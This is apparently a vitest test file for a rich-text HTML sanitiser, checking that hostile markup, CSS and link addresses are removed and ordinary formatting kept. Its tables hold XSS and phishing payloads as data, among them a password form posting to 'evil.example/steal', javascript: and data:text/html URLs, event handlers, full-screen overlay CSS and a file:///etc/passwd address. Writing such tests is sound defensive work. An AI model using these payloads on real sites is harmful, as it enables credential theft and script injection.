/*
 * Feeds hostile and ordinary markup through `sanitizeRichText` and examines the result as a DOM
 * tree, so the checks concern the elements, attributes and text a page would get rather than how
 * the string is written. Style declarations are also checked directly through `textStyle`, and
 * `webViewAddress` is tested apart because it judges a tapped address, not markup. In the tables,
 * an expected empty style or a false flag means that the attribute disappears while its element
 * stays.
 */
import { describe, expect, it } from 'vitest'
import { sanitizeRichText, textStyle, webViewAddress } from './richText'

/** The sanitised markup parsed back, to ask what is left of it. */
function left(html: string) {
  // The box is not attached to the document, so results cannot mix with other page content.
  const box = document.createElement('div')
  box.innerHTML = sanitizeRichText(html)
  return box
}

/**
 * Lists elements in document order, parents before children. Names are lower-cased because
 * `tagName` is upper case for HTML elements.
 */
const tagsIn = (box: Element) => [...box.querySelectorAll('*')].map((e) => e.tagName.toLowerCase())

describe('sanitizeRichText', () => {
  // Each row gives a name, the markup, the tags that may remain and the remaining text. The text
  // matters as much as the tags: removing a button but keeping its label would leave the request
  // for a password on the page.
  it.each([
    ['a style element', '<style>.van-nav-bar{display:none}</style><p>正文</p>', ['p'], '正文'],
    ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css"><p>正文</p>', ['p'], '正文'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>正文</p>', ['p'], '正文'],
    ['a base address', '<base href="https://evil.example/"><p>正文</p>', ['p'], '正文'],
    ['a sign-in form', '<form action="http://evil.example/steal" method="post"><input name="pwd" type="password"><button type="submit">请重新输入登录密码</button></form><p>正文</p>', ['p'], '正文'],
    ['a text area and a picker', '<textarea>旧文字</textarea><select><option>选项</option></select><p>正文</p>', ['p'], '正文'],
    ['a frame', '<iframe src="https://evil.example"></iframe><p>正文</p>', ['p'], '正文'],
    ['an object and an embed', '<object data="https://evil.example/x"></object><embed src="https://evil.example/y"><p>正文</p>', ['p'], '正文'],
    ['svg and math', '<svg><a href="javascript:alert(1)"><text>点</text></a></svg><math><mi>x</mi></math><p>正文</p>', ['p'], '正文'],
    ['a script and a handler', '<script>window.__hit=1</script><img src="/x.png" onerror="window.__hit=2"><p onclick="x()">正文</p>', ['img', 'p'], '正文'],
    ['a video', '<video src="https://evil.example/v.mp4" autoplay></video><p>正文</p>', ['p'], '正文'],
  ])('%s leaves only the plain content', (_, html, tags, text) => {
    const box = left(html)
    expect(tagsIn(box)).toEqual(tags)
    expect(box.textContent).toBe(text)
    // A surviving element may still carry a handler: the `img` of the script row stays, but its
    // `onerror` must go.
    for (const el of box.querySelectorAll('*')) expect([...el.attributes].map((a) => a.name).filter((n) => n.startsWith('on'))).toEqual([])
  })

  // Declarations are judged one by one, so a bad one does not take its neighbours along.
  // `margin-top:-500px;transform:translateY(-100%);font-weight:bold` loses the first two, whose
  // names have no rule, and comes out as `font-weight: bold`. For `background-color:url(x)` the
  // name is known but the value fails the colour pattern.
  it.each([
    ['a full-screen layer', 'position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff', ''],
    ['a layer that keeps its colour', 'position: absolute; z-index: 10; color: red', 'color: red'],
    ['a negative margin and a transform', 'margin-top:-500px;transform:translateY(-100%);font-weight:bold', 'font-weight: bold'],
    ['a background picture', 'background:url(https://evil.example/x.png);background-color:url(x)', ''],
    ['a huge box', 'width:5000px;height:5000px;min-height:100vh;display:block;text-align:center', 'text-align: center'],
    ['an expression in a colour', 'color:expression(alert(1));font-size:16px !important', 'font-size: 16px'],
    ['text formatting', 'color:#ff0000;background-color:rgb(255, 240, 0);font-weight:700;font-style:italic;text-align:right;text-decoration:underline;font-size:1.2em', 'color: #ff0000; background-color: rgb(255, 240, 0); font-weight: 700; font-style: italic; text-align: right; text-decoration: underline; font-size: 1.2em'],
  ])('style with %s keeps only its text formatting', (_, style, kept) => {
    expect(textStyle(style)).toBe(kept)
    const el = left(`<p style="${style}">正文</p>`).querySelector('p')!
    // When no declaration is kept the hook drops the attribute altogether, hence null instead of
    // an empty string.
    expect(el.getAttribute('style')).toBe(kept || null)
  })

  it('drops class and id, which would borrow the app\'s own layout', () => {
    const p = left('<p class="van-overlay van-popup--top" id="app">正文</p>').querySelector('p')!
    expect([...p.attributes].map((a) => a.name)).toEqual([])
  })

  // A relative address is resolved against the document's base and passes when that is http or
  // https. Data addresses are decided by their `image/` prefix before any URL parsing.
  it.each([
    ['https://example.com/a.png', true],
    ['http://example.com/a.png', true],
    ['/static/images/a.png', true],
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['data:text/html,<script>alert(1)</script>', false],
    ['javascript:alert(1)', false],
    ['file:///etc/passwd', false],
    ['blob:https://example.com/1', false],
  ])('a picture from %s is kept: %s', (src, kept) => {
    const img = left(`<img src="${src}" alt="图">`).querySelector('img')!
    // A refused picture keeps its `img` element and loses only `src`.
    expect(img.getAttribute('src')).toBe(kept ? src : null)
  })

  // Links are resolved against the base `invalid:/`, so `/pages/login` and `#/pages/login` do not
  // come out with an accepted protocol. Pictures differ here: their relative addresses are
  // allowed.
  it.each([
    ['https://example.com/page?a=1&b=2', true],
    ['http://example.com/', true],
    ['tel:4008001234', true],
    ['mailto:service@example.com', true],
    ['javascript:alert(1)', false],
    ['#/pages/login', false],
    ['/pages/login', false],
    ['data:text/html,<b>x</b>', false],
  ])('a link to %s keeps its address: %s, and never opens in the app window', (href, kept) => {
    const a = left(`<a href="${href}" target="_self" rel="opener">链接</a>`).querySelector('a')!
    expect(a.getAttribute('href')).toBe(kept ? href : null)
    // The incoming `target` and `rel` are not on the attribute list; a hook sets these values
    // after the attributes are filtered, even on a link that lost its `href`.
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })

  // Guards against over-tightening: a tag or attribute dropped from the allow-lists that this
  // notice uses would fail here.
  it('keeps ordinary formatting: paragraphs, bold, breaks, pictures, tables and alignment', () => {
    const html =
      '<p style="text-align:center"><strong>停水通知</strong></p><p>明日<b>8:00</b>起停水<br>请提前储水</p>' +
      '<p><img src="https://example.com/a.png" alt="示意图" width="300"></p>' +
      '<table border="1"><thead><tr><th>楼栋</th><th>时间</th></tr></thead><tbody><tr><td align="center" colspan="2">1栋</td></tr></tbody></table>'
    const box = left(html)
    expect(tagsIn(box)).toEqual(['p', 'strong', 'p', 'b', 'br', 'p', 'img', 'table', 'thead', 'tr', 'th', 'th', 'tbody', 'tr', 'td'])
    // The input has no space after the colon; `textStyle` writes each kept declaration anew as
    // `name: value`.
    expect(box.querySelector('p')!.getAttribute('style')).toBe('text-align: center')
    expect(box.querySelector('img')!.getAttribute('width')).toBe('300')
    expect(box.querySelector('td')!.getAttribute('align')).toBe('center')
    expect(box.querySelector('td')!.getAttribute('colspan')).toBe('2')
    expect(box.textContent).toBe('停水通知明日8:00起停水请提前储水楼栋时间1栋')
  })

  // Empty input returns before the purifier is created.
  it.each([null, undefined, ''])('%s gives no markup', (html) => {
    expect(sanitizeRichText(html)).toBe('')
  })
})

describe('webViewAddress', () => {
  // `tel:` and `mailto:` are valid links in the markup but give null here, which leaves them to
  // the system. The padded address is trimmed, and URL parsing adds the final slash.
  it.each([
    ['https://example.com/a?x=1&y=2', 'https://example.com/a?x=1&y=2'],
    [' http://example.com ', 'http://example.com/'],
    ['tel:4008001234', null],
    ['mailto:a@example.com', null],
    [null, null],
  ])('%s opens in the web view as %s', (href, address) => {
    expect(webViewAddress(href)).toBe(address)
  })
})
